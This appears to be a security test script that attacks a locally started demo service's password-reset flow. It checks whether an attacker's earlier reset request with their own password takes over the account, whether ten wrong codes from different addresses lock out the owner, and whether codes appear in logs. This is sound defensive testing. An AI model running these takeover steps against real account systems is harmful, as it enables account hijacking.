// The reset that the first asker decides: someone else asks for the demo account's reset first, with a
// password of their own; then the owner asks with theirs and types the newest code of the mailbox. Then
// wrong codes: ten addresses send a wrong code each (as they are, and after asking a code of their own),
// and the owner asks for a reset again. Prints every answer the owner got and which password signs in.
// Run: npx tsx server/attacks/reset-takeover.ts
import { join } from 'node:path';
import Database from 'better-sqlite3';
import { removeData, send, startService } from './lib.js';

const service = await startService();
const { port } = service;
const email = 'demo@kelvo.example';
const owner = '127.40.0.1';
const outbox = () => {
  const db = new Database(join(service.dataDir, 'kelvo-demo.sqlite'), {
    readonly: true,
    fileMustExist: true,
  });
  const body = db.prepare('SELECT body FROM outbox ORDER BY id DESC LIMIT 1').pluck().get() as
    | string
    | undefined;
  db.close();
  return /your code is (\d+)/.exec(body ?? '')?.[1] ?? '';
};
const msg = (body: string) => (JSON.parse(body) as { msg: string }).msg;
const ask = async (from: string, password: string) =>
  msg((await send(port, from, 'POST', 'user/password_reset', { email, password })).body);
const confirm = async (from: string, code: string) =>
  msg((await send(port, from, 'POST', 'user/confirm_reset', { email, code })).body);
const signsIn = async (password: string) =>
  (await send(port, '127.40.0.9', 'POST', 'user/login', { email, password, flag: '' })).body.includes(
    '"result":1',
  );

console.log('1. someone else asks first');
console.log(`   attacker asks:  ${await ask('127.41.0.1', 'taken-over-1')}`);
console.log(`   owner asks:     ${await ask(owner, 'owner-pass-1')}`);
const code = outbox();
console.log(
  `   owner types the newest code of the mailbox (${code.length} digits): ${await confirm(owner, code)}`,
);
console.log(
  `   signs in with the attacker's password: ${await signsIn('taken-over-1')}; with the owner's: ${await signsIn('owner-pass-1')}`,
);

console.log('2. the owner asks; ten wrong codes from ten addresses; the owner types the code');
console.log(`   owner asks:     ${await ask(owner, 'owner-pass-2')}`);
const second = outbox();
const wrongs = await Promise.all(
  Array.from({ length: 10 }, (_, i) => confirm(`127.42.0.${i + 1}`, '123456')),
);
console.log(`   the ten wrong codes were answered: ${[...new Set(wrongs)].join(' | ')}`);
console.log(`   owner confirms: ${await confirm(owner, second)}`);
console.log(`   signs in with the owner's new password: ${await signsIn('owner-pass-2')}`);

console.log('3. ten addresses each ask a code of their own and send a wrong one, then the owner asks');
for (let i = 1; i <= 10; i++) {
  await ask(`127.43.0.${i}`, 'taken-over-2');
  await confirm(`127.43.0.${i}`, '123456');
}
console.log(`   owner asks:     ${await ask(owner, 'owner-pass-3')}`);
const third = outbox();
console.log(`   owner confirms (${third.length}-digit code): ${await confirm(owner, third)}`);
console.log(`   signs in with the owner's new password: ${await signsIn('owner-pass-3')}`);
const lines = service.lines.join('\n');
await service.stop();
removeData(service.dataDir);
console.log(`codes in the log: ${[code, third].filter((c) => c && lines.includes(c)).length}`);
